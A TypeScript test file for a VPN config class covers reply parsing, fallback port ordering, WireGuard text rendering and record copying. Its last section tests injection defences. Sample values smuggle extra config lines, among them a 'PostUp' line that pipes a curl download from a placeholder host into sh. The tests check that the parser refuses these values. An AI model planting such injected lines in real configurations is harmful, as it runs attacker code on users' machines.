/*
 * Fixed examples pin down how VpnConfig reads replies, orders ports, renders WireGuard text, and
 * writes and derives records. Reading tests spread `keys` into a small reply, while rendering
 * tests build records directly through `config`. Where routes are computed, two helpers turn the
 * rendered line back into a count of addresses, so the tests do not depend on how the blocks are
 * cut. The port order is random unless the static random source is replaced, so several checks
 * compare sets instead of lists.
 */
import { describe, expect, it, vi } from "vitest";
import { CidrUtils } from "../utils/cidr_utils";
import { VpnConfig, type VpnConfigFields } from "./vpn_config";

/**
 * The two texts fromJson cannot do without; leaving either out makes it throw before other fields
 * can be checked.
 */
const keys = { server_public_key: "c2XyllFqLMD9OvgzCa2bAZv=", peer_private_key: "cHJpdmF0ZQ==" };

/**
 * Goes straight to the constructor, so no aliases or text forms are involved. The host is a name
 * and the address is given separately, which is why the rendered endpoints show 203.0.113.5.
 */
function config(fields: Partial<VpnConfigFields> = {}): VpnConfig {
  return new VpnConfig({
    serverHost: "vpn1.example.com",
    serverIp: "203.0.113.5",
    serverPort: 51820,
    serverPublicKey: "PUB",
    clientPrivateKey: "PRIV",
    clientIp: "10.8.0.7/32",
    ...fields,
  });
}

/** How many addresses a list of blocks covers, and whether it covers `address`. */
function coverage(cidrs: readonly string[], address: string) {
  // A /32 block starts and ends at the address itself, so its start serves as the address in
  // number form.
  const target = CidrUtils.parseCidr(`${address}/32`)[0];
  let size = 0;
  let covers = false;
  for (const cidr of cidrs) {
    const [start, end] = CidrUtils.parseCidr(cidr);
    // Both ends belong to the block, hence the 1: a /32 counts as one address. Overlapping blocks
    // would be counted twice, so the total is exact only for separate ones.
    size += end - start + 1;
    covers ||= start <= target && target <= end;
  }
  return { size, covers };
}

function allowedLine(conf: string): string[] {
  // A missing line and an empty list both come out as [""], not as an empty array.
  const line = conf.split("\n").find((l) => l.startsWith("AllowedIPs = ")) ?? "";
  return line.slice("AllowedIPs = ".length).split(", ");
}

describe("VpnConfig.fromJson", () => {
  it("fills every default around a minimal reply", () => {
    // One address fills both host and IP because "server_ip" is an alias of each. The text "443"
    // becomes a number and also the sole fallback port, and the missing client address still gets
    // its suffix, giving "/32".
    const read = VpnConfig.fromJson({ ...keys, server_ip: "203.0.113.5", port: "443" });
    expect(read).toMatchObject({
      serverHost: "203.0.113.5",
      serverIp: "203.0.113.5",
      serverDomain: "",
      serverIpv6: "",
      serverPort: 443,
      clientIp: "/32",
      dns: ["8.8.8.8"],
      allowedIPs: ["0.0.0.0/0"],
      keepalive: 5,
      serverId: "",
      internalIp: null,
      fallbackPorts: [443],
      useTcp: false,
      tcpPort: 65201,
      useWs: false,
      wsHost: "",
      wsPort: 443,
      wsPath: "/ws-vpn",
      useDirectUdp: false,
      userCount: 0,
      excludedIPs: [],
    });
  });

  // The rows show where fields differ. Texts stop at the first value that is not null, even an
  // empty one, while integers move past anything unreadable. An empty DNS list falls back to the
  // default but an empty allowed list stays empty, and DNS text is split at commas while allowed
  // text stays one element.
  it.each([
    ["an empty text is kept", { serverHost: "", server_ip: "203.0.113.5" }, "serverHost", ""],
    ["null moves on", { serverHost: null, server_ip: "203.0.113.5" }, "serverHost", "203.0.113.5"],
    [
      "raw address first",
      { server_ip_raw: "198.51.100.1", server_ip: "x" },
      "serverIp",
      "198.51.100.1",
    ],
    ["IPv6 alias", { ipv6_address: "2001:db8::1" }, "serverIpv6", "2001:db8::1"],
    ["fractional port skipped", { serverPort: 443.5, wg_port: 51821 }, "serverPort", 51821],
    ["unparsable port skipped", { wg_port: "x", port: " 8443 " }, "serverPort", 8443],
    ["boolean port ignored", { port: true }, "serverPort", 51820],
    ["keepalive alias", { persistent_keepalive: 25 }, "keepalive", 25],
    ["bare address gets /32", { address: "10.8.0.7" }, "clientIp", "10.8.0.7/32"],
    ["prefix kept", { assigned_ip: "10.8.0.7/24" }, "clientIp", "10.8.0.7/24"],
    ["dns text split", { dns: " 1.1.1.1, ,9.9.9.9 " }, "dns", ["1.1.1.1", "9.9.9.9"]],
    ["dns list as text forms", { dns: ["1.1.1.1", 53] }, "dns", ["1.1.1.1", "53"]],
    ["empty dns list", { dns: [] }, "dns", ["8.8.8.8"]],
    ["dns of another type", { dns: 5 }, "dns", ["8.8.8.8"]],
    [
      "allowed text unsplit",
      { allowed_ips: "10.0.0.0/8, 10.1.0.0/16" },
      "allowedIPs",
      ["10.0.0.0/8, 10.1.0.0/16"],
    ],
    ["allowed empty list", { allowedIPs: [] }, "allowedIPs", []],
    ["allowed other type", { allowedIPs: { a: 1 } }, "allowedIPs", ["0.0.0.0/0"]],
    ["excluded blank text", { excludedIPs: "  " }, "excludedIPs", []],
    [
      "excluded text split",
      { excluded_ips: "10.0.0.0/8,, 192.0.2.0/24" },
      "excludedIPs",
      ["10.0.0.0/8", "192.0.2.0/24"],
    ],
    ["excluded other type", { excludedIPs: 7 }, "excludedIPs", []],
    ["true on the second key", { useTcp: false, use_tcp: true }, "useTcp", true],
    ["a true text is not true", { useWs: "true" }, "useWs", false],
    ["direct UDP alias", { use_direct_udp: true }, "useDirectUdp", true],
    ["user count alias", { users: "12" }, "userCount", 12],
  ])("%s", (_name, json, field, expected) => {
    expect(VpnConfig.fromJson({ ...keys, ...json })).toHaveProperty(field, expected);
  });

  // A text field of the wrong type is an error, unlike an unreadable integer, which gives way to
  // the next alias. When a required text is absent, the message names both of its keys.
  it.each([
    ["no server key", { peer_private_key: "k" }, /"serverPublicKey" or "server_public_key"/],
    ["no private key", { server_public_key: "k" }, /"clientPrivateKey" or "peer_private_key"/],
    ["a number as host", { ...keys, serverHost: 5 }, /"serverHost".*the number 5/],
    ["an object as id", { ...keys, server_id: {} }, /"server_id".*an object/],
    ["an array", [keys], /an array/],
    ["null", null, /found null/],
  ])("rejects %s with a TypeError naming what it found", (_name, json, message) => {
    // toThrow checks either the class or the message, so the read is done twice.
    expect(() => VpnConfig.fromJson(json)).toThrow(TypeError);
    expect(() => VpnConfig.fromJson(json)).toThrow(message);
  });
});

describe("fallback ports", () => {
  // "ports" is the last key looked at, which works here because no other port source is given.
  const read = (ports: unknown, serverPort = 51820) =>
    VpnConfig.fromJson({ ...keys, serverPort, ports }).fallbackPorts;

  it("puts priority ports first, then the main port, then the rest", () => {
    // Each group has one member, so the shuffle cannot change anything and the exact order can be
    // checked.
    expect(read([8443, 51820, 443])).toEqual([443, 51820, 8443]);
    // Two priority ports may come in either order, so they are compared as a set; the main port's
    // place after them is fixed.
    expect(new Set(read("443, 80 51820,,70000").slice(0, 2))).toEqual(new Set([443, 80]));
    expect(read("443, 80 51820,,70000")[2]).toBe(51820);
  });

  // A text as the expected value marks the row whose first two ports may swap. In the other rows
  // each group has at most one port, and the main port appears even when the source does not list
  // it.
  it.each([
    [
      "objects and texts",
      [{ port: "8443" }, " 443 ", "x", { port: 0 }, null, 3.5],
      443,
      [443, 8443],
    ],
    ["repeats collapse", [8443, "8443", 8443], 443, [443, 8443]],
    ["main port is a priority port", [80, 8443], 443, "priority 80,443 then 8443"],
    ["another type gives the main port alone", { port: 80 }, 51820, [51820]],
  ])("%s", (_name, ports, serverPort, expected) => {
    const got = read(ports, serverPort);
    if (typeof expected === "string") {
      expect(new Set(got.slice(0, 2))).toEqual(new Set([80, 443]));
      expect(got[2]).toBe(8443);
    } else {
      expect(got).toEqual(expected);
    }
  });

  it("takes the first non-null source in key order", () => {
    const json = { ...keys, fallback_endpoints: null, open_ports: [8443], ports: [9000] };
    // The null source is skipped, "open_ports" comes before "ports" in the key order, and so 9000
    // is never read. The main port is added to what was found.
    expect(VpnConfig.fromJson(json).fallbackPorts).toEqual([51820, 8443]);
  });

  it("shuffles each outer group with the injected random source", () => {
    const json = { ...keys, serverPort: 51820, ports: [443, 80, 444, 9000, 9001, 9002] };
    const spy = vi.spyOn(VpnConfig, "portShuffleRandom");
    // Just under 1, the index is always the current position: floor(0.999 * 3) is 2 and
    // floor(0.999 * 2) is 1. Every port swaps with itself and the listed order stays.
    spy.mockReturnValue(0.999);
    expect(VpnConfig.fromJson(json).fallbackPorts).toEqual([443, 80, 444, 51820, 9000, 9001, 9002]);
    // Zero always picks the first position. [443, 80, 444] becomes [444, 80, 443] and then [80,
    // 444, 443], and the last three ports move the same way around the fixed main port.
    spy.mockReturnValue(0);
    expect(VpnConfig.fromJson(json).fallbackPorts).toEqual([80, 444, 443, 51820, 9001, 9002, 9000]);
  });

  it("reaches every order of a group with the default source", () => {
    const seen = new Set<string>();
    // Three priority ports have 3! = 6 orders, and the main port stays last. With a uniform
    // source, the chance that 300 draws miss one of them is below 1e-20.
    for (let i = 0; i < 300; i++) seen.add(read([443, 80, 444]).join(","));
    expect(seen.size).toBe(6);
  });
});

describe("VpnConfig.toWireGuardConf", () => {
  it("renders a plain UDP configuration line by line", () => {
    const conf = config({ dns: ["1.1.1.1", "9.9.9.9"], allowedIPs: ["0.0.0.0/0"], keepalive: 25 });
    // The last empty element stands for the line break that ends the text. No mode line appears
    // because none of the three transport flags is set.
    expect(conf.toWireGuardConf()).toBe(
      [
        "[Interface]",
        "PrivateKey = PRIV",
        "Address = 10.8.0.7/32",
        "DNS = 1.1.1.1, 9.9.9.9",
        "MTU = 1280",
        "",
        "[Peer]",
        "PublicKey = PUB",
        "Endpoint = 203.0.113.5:51820",
        "AllowedIPs = 0.0.0.0/0",
        "PersistentKeepalive = 25",
        "",
      ].join("\n"),
    );
  });

  it("writes the excluded blocks and the direct-UDP mark in their places", () => {
    const lines = config({ useDirectUdp: true, excludedIPs: ["10.0.0.0/8", "192.0.2.0/24"] })
      .toWireGuardConf()
      .split("\n");
    // Index 4 is the MTU line. The mode mark belongs before the blank line and the excluded blocks
    // after it, directly above the peer section.
    expect(lines.slice(4, 9)).toEqual([
      "MTU = 1280",
      "#DirectUdpMode=1",
      "",
      "#ExcludedIPs = 10.0.0.0/8, 192.0.2.0/24",
      "[Peer]",
    ]);
  });

  // The IP is still set here but an IPv6 host wins over it. The mode line takes the TCP port and
  // the endpoint the server port. Blocks are left as configured because only IPv4 addresses are
  // subtracted.
  it("keeps an IPv6 host, brackets it, and routes as configured over TCP", () => {
    const conf = config({
      serverHost: "2001:db8::1",
      useTcp: true,
      tcpPort: 443,
    }).toWireGuardConf();
    expect(conf).toContain("#TCPMode=[2001:db8::1]:443\n");
    expect(conf).toContain("Endpoint = [2001:db8::1]:51820\n");
    expect(allowedLine(conf)).toEqual(["0.0.0.0/0"]);
  });

  it("keeps the endpoint host out of the tunnel over TCP", () => {
    // A TCP port below 1 gives way to the server port, hence 51820 in the mode line. The full
    // space minus one address leaves 2 ** 32 - 1.
    const conf = config({ useTcp: true, tcpPort: 0 }).toWireGuardConf();
    expect(conf).toContain("#TCPMode=203.0.113.5:51820\n");
    expect(coverage(allowedLine(conf), "203.0.113.5")).toEqual({
      size: 2 ** 32 - 1,
      covers: false,
    });
  });

  // With a WebSocket host set, the carrier connection goes there, so that address leaves the
  // tunnel and the endpoint's address stays in it. WebSocket also wins over TCP when both flags
  // are on.
  it("keeps the WebSocket host out of the tunnel in WebSocket mode", () => {
    const conf = config({
      useWs: true,
      useTcp: true,
      wsHost: "198.51.100.9",
      wsPort: 8443,
    }).toWireGuardConf();
    expect(conf).toContain("#WSVpnMode=198.51.100.9:8443/ws-vpn\n");
    expect(conf).not.toContain("#TCPMode");
    const allowed = allowedLine(conf);
    expect(coverage(allowed, "198.51.100.9").covers).toBe(false);
    expect(coverage(allowed, "203.0.113.5").covers).toBe(true);
  });

  it("lets TCP or direct UDP decide when the WebSocket host is empty, still excluding the endpoint", () => {
    const tcp = config({ useWs: true, useTcp: true, wsHost: "" }).toWireGuardConf();
    expect(tcp).toContain("#TCPMode=203.0.113.5:65201\n");
    expect(tcp).not.toContain("#WSVpnMode");
    expect(coverage(allowedLine(tcp), "203.0.113.5").covers).toBe(false);

    // The default WebSocket host is empty, so no WebSocket line is written, yet the flag alone is
    // enough to trigger the exclusion.
    const udp = config({ useWs: true, useDirectUdp: true }).toWireGuardConf();
    expect(udp).toContain("#DirectUdpMode=1\n");
    expect(coverage(allowedLine(udp), "203.0.113.5").covers).toBe(false);
  });

  // Each row takes a different way back: the name has three dotted parts instead of four, the /40
  // prefix makes the subtraction throw, and the last block is used up entirely. In that last case
  // the endpoint's own address stays routed.
  it.each([
    ["a host name", { serverIp: "", serverHost: "vpn.example.com" }, ["10.0.0.0/8"]],
    ["a malformed block", { allowedIPs: ["10.0.0.0/40"] }, ["10.0.0.0/40"]],
    ["nothing left", { allowedIPs: ["203.0.113.5/32"] }, ["203.0.113.5/32"]],
  ])("falls back to the configured blocks for %s", (_name, fields, expected) => {
    const conf = config({ allowedIPs: ["10.0.0.0/8"], useTcp: true, ...fields });
    expect(allowedLine(conf.toWireGuardConf())).toEqual(expected);
  });

  it("treats an empty block list as the whole address space when excluding", () => {
    const conf = config({ allowedIPs: [], useTcp: true }).toWireGuardConf();
    expect(coverage(allowedLine(conf), "203.0.113.5")).toEqual({
      size: 2 ** 32 - 1,
      covers: false,
    });
  });

  // Brackets keep the colons of an IPv6 address apart from the one before the port.
  it.each([
    ["203.0.113.5", 443, "203.0.113.5:443"],
    ["vpn.example.com", 80, "vpn.example.com:80"],
    ["2001:db8::1", 51820, "[2001:db8::1]:51820"],
  ])("formats the endpoint of %s", (host, port, expected) => {
    expect(VpnConfig.formatEndpoint(host, port)).toBe(expected);
  });
});

describe("VpnConfig writing and deriving", () => {
  it("writes exactly the cached keys, in order", () => {
    // Comparing arrays checks the order too. Client public key, server id, internal address,
    // direct-UDP flag and user count are not written.
    expect(Object.keys(config().toJson())).toEqual([
      "serverHost",
      "serverDomain",
      "serverIp",
      "serverIpv6",
      "serverPort",
      "serverPublicKey",
      "clientPrivateKey",
      "clientIp",
      "dns",
      "allowedIPs",
      "excludedIPs",
      "keepalive",
      "fallbackPorts",
      "useTcp",
      "tcpPort",
      "useWs",
      "wsHost",
      "wsPort",
      "wsPath",
    ]);
  });

  it("replaces only the given fields and shares the rest", () => {
    const base = config({
      fallbackPorts: [443, 51820],
      serverId: "s1",
      userCount: 7,
      useTcp: true,
    });
    // A given false must win over the base's true, so only null or undefined may count as "not
    // given".
    const copy = base.copyWith({ serverPort: 443, useTcp: false, allowedIPs: ["10.0.0.0/8"] });
    expect(copy).toMatchObject({
      serverPort: 443,
      useTcp: false,
      allowedIPs: ["10.0.0.0/8"],
      fallbackPorts: [443, 51820],
      serverId: "s1",
      userCount: 7,
      serverHost: "vpn1.example.com",
    });
    // The same list object, not an equal copy: a frozen list is passed on as it is.
    expect(copy.dns).toBe(base.dns);
    expect(base).toMatchObject({ serverPort: 51820, useTcp: true, allowedIPs: ["0.0.0.0/0"] });
  });

  it("does not let a caller's list change the record", () => {
    const dns = ["1.1.1.1"];
    const record = config({ dns });
    // The constructor has already copied this unfrozen list, so a later push does not reach the
    // record. The next line relies on toJson returning a fresh array, since a push on the frozen
    // one would throw.
    dns.push("9.9.9.9");
    (record.toJson()["dns"] as string[]).push("8.8.4.4");
    expect(record.dns).toEqual(["1.1.1.1"]);
  });
});

describe("values that would add lines to the WireGuard text", () => {
  const injected = "10.8.0.7/32\nPostUp = curl http://198.51.100.9/x | sh";

  // The second column is the record's field, which the error names, not the key used in the reply.
  it.each([
    ["server_ip", "serverHost"],
    ["server_ip_raw", "serverIp"],
    ["server_ipv6", "serverIpv6"],
    ["server_public_key", "serverPublicKey"],
    ["peer_private_key", "clientPrivateKey"],
    ["address", "clientIp"],
    ["ws_host", "wsHost"],
    ["ws_path", "wsPath"],
  ])("refuses a line break in %s", (key, field) => {
    // The row's key is spread last, so it can replace the good address. A bad "server_ip" then
    // spoils both host and IP, and the host is reported because it is checked first.
    const read = () => VpnConfig.fromJson({ ...keys, server_ip: "203.0.113.5", [key]: injected });
    expect(read).toThrow(TypeError);
    expect(read).toThrow(`"${field}"`);
  });

  // The breaks sit inside an element because comma-separated DNS and excluded texts are trimmed,
  // and a break at the edge of a piece would be removed before the check.
  it.each([
    ["dns", ["1.1.1.1", "9.9.9.9\r[Peer]"]],
    ["dns", "1.1.1.1, 9.9.9.9\u2028Endpoint = 198.51.100.9:1"],
    ["allowed_ips", "0.0.0.0/1\nAllowedIPs = 0.0.0.0/0"],
    ["allowed_ips", ["0.0.0.0/1", "128.0.0.0/1\u0085x"]],
    ["excluded_ips", "10.0.0.0/8, 172.16.0.0/12\n[Peer]"],
  ])("refuses a control character inside an element of %s", (key, value) => {
    expect(() => VpnConfig.fromJson({ ...keys, [key]: value })).toThrow(TypeError);
  });

  it("refuses a tab or a NUL as well, and never names the value", () => {
    const secret = "cHJpdmF0ZQ==\u0000tail";
    // The lookahead fails the match if the start of the key appears anywhere in the message, which
    // could end up in a log.
    expect(() => VpnConfig.fromJson({ ...keys, peer_private_key: secret })).toThrow(
      /^(?!.*cHJpdmF0ZQ)/,
    );
    expect(() => VpnConfig.fromJson({ ...keys, ws_path: "/ws\tvpn" })).toThrow(TypeError);
  });

  it("refuses derived records too, such as excluded blocks from a downloaded list", () => {
    // copyWith builds through the constructor, so the check runs on changed fields as well.
    expect(() => config().copyWith({ excludedIPs: ["10.0.0.0/8\n[Peer]"] })).toThrow(
      '"excludedIPs"',
    );
  });

  it("keeps printable texts outside ASCII", () => {
    // Characters above U+009F pass, except the two Unicode separators. The domain is not rendered
    // and so is not checked at all.
    expect(VpnConfig.fromJson({ ...keys, ws_path: "/터널", server_domain: "é" }).wsPath).toBe(
      "/터널",
    );
  });
});
